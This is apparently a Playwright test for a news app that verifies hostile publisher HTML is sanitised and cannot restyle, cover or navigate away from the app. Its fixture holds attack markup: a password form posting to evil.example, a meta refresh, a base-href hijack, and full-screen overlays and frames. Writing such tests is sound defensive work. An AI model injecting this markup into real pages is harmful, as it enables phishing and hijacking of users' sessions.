import type { Locator, Page } from '@playwright/test';
import { PORTAL, expect, test } from './fixtures';

/**
 * Publisher markup that tries to take over the app around it: sheets that restyle every screen, layers that cover
 * it, a sign-in form posting elsewhere, frames from anywhere, sources that a naive rewrite sends to other hosts.
 */
const TAKEOVER = [
  '<p class="citation ion-page">Texte avant</p>',
  '<style>ion-app{filter:invert(1)} ion-header{display:none!important} ion-modal{opacity:0}</style>',
  '<div style="position:fixed;inset:0;z-index:99999;background:#f00" class="cover">Couvert</div>',
  '<p style="position:absolute;top:0;left:0;width:100vw;height:100vh;background:#0f0">Couche</p>',
  '<form action="https://evil.example/login" method="post"><input type="password" name="password">',
  '<button type="submit">Se connecter</button></form>',
  '<iframe src="https://evil.example/frame"></iframe>',
  '<iframe src="http://evil.example/?u=https://x"></iframe>',
  '<iframe src="{{ORIGIN}}/embed/abcdefghijk?rel=0" sandbox="allow-top-navigation allow-scripts" allow="autoplay; camera; microphone"></iframe>',
  '<img src="/evil.example/a.png" alt="">',
  '<img src="//evil.example/b.png" alt="">',
  '<link rel="stylesheet" href="//evil.example/x.css">',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<base href="https://evil.example/">',
  '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/y.swf">',
  '<p>Texte après <b>gras</b> <a href="https://evil.example/lien" target="_top">lien</a></p>',
].join('');

const APP_HOST = `localhost:${process.env['E2E_APP_PORT'] ?? '8310'}`;
const PORTAL_HOST = new URL(PORTAL).host;
const top = (page: Page, name: string): Locator => page.locator(`${name}:not(.ion-page-hidden)`).last();

const isForeign = (address: string): boolean => {
  const url = new URL(address);
  return /^https?:$/.test(url.protocol) && url.host !== APP_HOST && url.host !== PORTAL_HOST;
};

/**
 * What went for another host than the app's and the portal's: requests that reached the network (stopped here,
 * none leaves the machine), those the page tried and how they ended, and the main frame leaving the app.
 */
async function watchForeign(page: Page): Promise<{ reached: string[]; tried: Map<string, string> }> {
  const reached: string[] = [];
  const tried = new Map<string, string>();
  await page.context().route(
    (url) => isForeign(url.href),
    (route) => {
      reached.push(route.request().url());
      return route.abort();
    },
  );
  page.on('request', (request) => {
    if (isForeign(request.url())) tried.set(request.url(), 'pending');
  });
  page.on('requestfailed', (request) => {
    if (isForeign(request.url())) tried.set(request.url(), request.failure()?.errorText ?? 'failed');
  });
  page.on('framenavigated', (frame) => {
    if (frame === page.mainFrame() && !frame.url().startsWith(`http://${APP_HOST}/`))
      reached.push(`navigation ${frame.url()}`);
  });
  page.on('popup', (popup) => reached.push(`popup ${popup.url()}`));
  return { reached, tried };
}

/** How the app's frame looks: what a restyling sheet or a covering layer would change. */
function appLook(page: Page, pageName: string) {
  return page.evaluate((name) => {
    const shown = [...document.querySelectorAll(`${name}:not(.ion-page-hidden)`)].at(-1)!;
    const toolbar = shown.querySelector('ion-header ion-toolbar')!;
    const box = toolbar.getBoundingClientRect();
    const content = shown.querySelector('ion-content')!.getBoundingClientRect();
    const hit = document.elementFromPoint(innerWidth / 2, content.top + content.height / 2);
    return {
      appFilter: getComputedStyle(document.querySelector('ion-app')!).filter,
      toolbarShown: getComputedStyle(shown.querySelector('ion-header')!).display !== 'none' && box.height > 0,
      toolbarTop: Math.round(box.top),
      toolbarColour: getComputedStyle(toolbar).getPropertyValue('--background').trim(),
      bodyBackground: getComputedStyle(document.body).backgroundColor,
      // What a tap in the middle of the screen lands on: the page's own content, not a layer from the markup.
      middleIsContent: hit !== null && shown.contains(hit) && hit.closest('.cover') === null,
    };
  }, pageName);
}

/** What is left of the markup in the shown element: nothing that restyles, covers, submits or frames freely. */
function leftOver(box: Locator) {
  return box.evaluate((element) => ({
    text: (element.textContent ?? '').replace(/\s+/g, ' ').trim(),
    forbidden: [
      ...element.querySelectorAll('style, link, meta, base, form, input, button, object, embed'),
    ].map((found) => found.localName),
    styled: [...element.querySelectorAll('[style]')].map((found) => found.getAttribute('style')),
    classes: [...element.querySelectorAll('[class]')].map((found) => found.getAttribute('class')),
    frames: [...element.querySelectorAll('iframe')].map((frame) => ({
      src: frame.getAttribute('src'),
      sandbox: frame.getAttribute('sandbox'),
      allow: frame.getAttribute('allow'),
    })),
    pictures: [...element.querySelectorAll('img')].map((picture) => picture.getAttribute('src')),
  }));
}

async function expectTamed(box: Locator): Promise<void> {
  const left = await leftOver(box);
  expect(left.forbidden).toEqual([]);
  expect(left.styled).toEqual([]);
  expect(left.classes).toEqual(['citation']);
  expect(left.text).toContain('Texte avant');
  expect(left.text).toContain('Texte après gras lien');
  expect(left.text).not.toContain('Se connecter');
  expect(left.frames).toEqual([
    {
      src: `${PORTAL}/embed/abcdefghijk?rel=0`,
      sandbox:
        'allow-scripts allow-same-origin allow-presentation allow-popups allow-popups-to-escape-sandbox',
      allow: 'autoplay',
    },
  ]);
  // Root-relative sources come from the pictures' host (the portal here), protocol-relative ones over https.
  expect(left.pictures).toEqual([`${PORTAL}/evil.example/a.png`, 'https://evil.example/b.png']);
}

test('hostile article bodies, insets and static pages leave the look and the navigation as they are', async ({
  returningPage: page,
  portal,
}) => {
  const foreign = await watchForeign(page);
  await page.goto('/');
  const card = page.locator('ws-magazin ws-post').first();
  await expect(card).toBeVisible();
  const homeLook = await appLook(page, 'page-home');
  expect(homeLook.appFilter).toBe('none');

  // The look of an article as the portal sends it, before the hostile markup.
  await card.locator('.tap').click();
  let article = top(page, 'page-article');
  await expect(article.locator('.article-body:not(.inset-text)')).not.toBeEmpty();
  const articleLook = await appLook(page, 'page-article');
  await article.locator('ion-back-button').click();
  await expect(card).toBeInViewport();

  await portal.markup({ body: TAKEOVER, inset: TAKEOVER, page: TAKEOVER });
  await card.locator('.tap').click();
  article = top(page, 'page-article');
  const body = article.locator('.article-body:not(.inset-text)');
  await expect(body).toContainText('Texte après');
  const inset = article.locator('.inset-text').first();
  await expect(inset).toContainText('Texte après');
  await expectTamed(body);
  await expectTamed(inset);
  await expect.poll(() => appLook(page, 'page-article')).toEqual(articleLook);

  // The comments modal over it shows as usual.
  await article.locator('.comments-button').click();
  const comments = page.locator('ion-modal page-comments');
  await expect(comments.locator('ion-title')).toHaveText('Commentaires');
  await expect(page.locator('ion-modal')).toHaveCSS('opacity', '1');
  await comments.getByRole('button', { name: 'Fermer' }).click();
  await expect(page.locator('ion-modal')).toHaveCount(0);

  // Back to the list: the same look, the same place.
  await article.locator('ion-back-button').click();
  await expect(card).toBeInViewport();
  await expect.poll(() => appLook(page, 'page-home')).toEqual(homeLook);

  // The static page from the side menu.
  await page.locator('.menu-button').first().click();
  await page.locator('ion-menu').getByRole('button', { name: 'Mentions légales' }).click();
  const charte = top(page, 'page-charte');
  const text = charte.locator('.charte-body');
  await expect(text).toContainText('Texte après');
  await expectTamed(text);
  await expect
    .poll(() => appLook(page, 'page-charte'))
    .toMatchObject({ appFilter: 'none', toolbarShown: true, toolbarTop: 0, middleIsContent: true });
  await charte.locator('ion-back-button').click();
  await expect(card).toBeInViewport();
  await expect.poll(() => appLook(page, 'page-home')).toEqual(homeLook);

  // Give a refresh, a frame or a late picture its chance.
  await page.waitForTimeout(500);
  expect(foreign.reached).toEqual([]);
  // The https picture the markup asked for was stopped by the page's policy before it left.
  expect([...foreign.tried]).toEqual([['https://evil.example/b.png', 'csp']]);
});
